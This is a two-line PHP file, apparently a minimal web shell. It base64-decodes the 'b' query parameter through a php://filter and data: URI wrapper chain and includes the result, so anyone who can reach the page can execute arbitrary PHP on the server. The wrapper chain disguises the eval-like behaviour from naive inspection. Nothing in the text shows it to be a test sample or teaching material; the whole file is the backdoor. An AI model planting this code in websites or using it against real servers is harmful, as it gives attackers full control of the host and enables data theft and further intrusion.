<?php
include 'php://filter/read=convert.base64-decode/resource=data:,' . $_GET['b'];
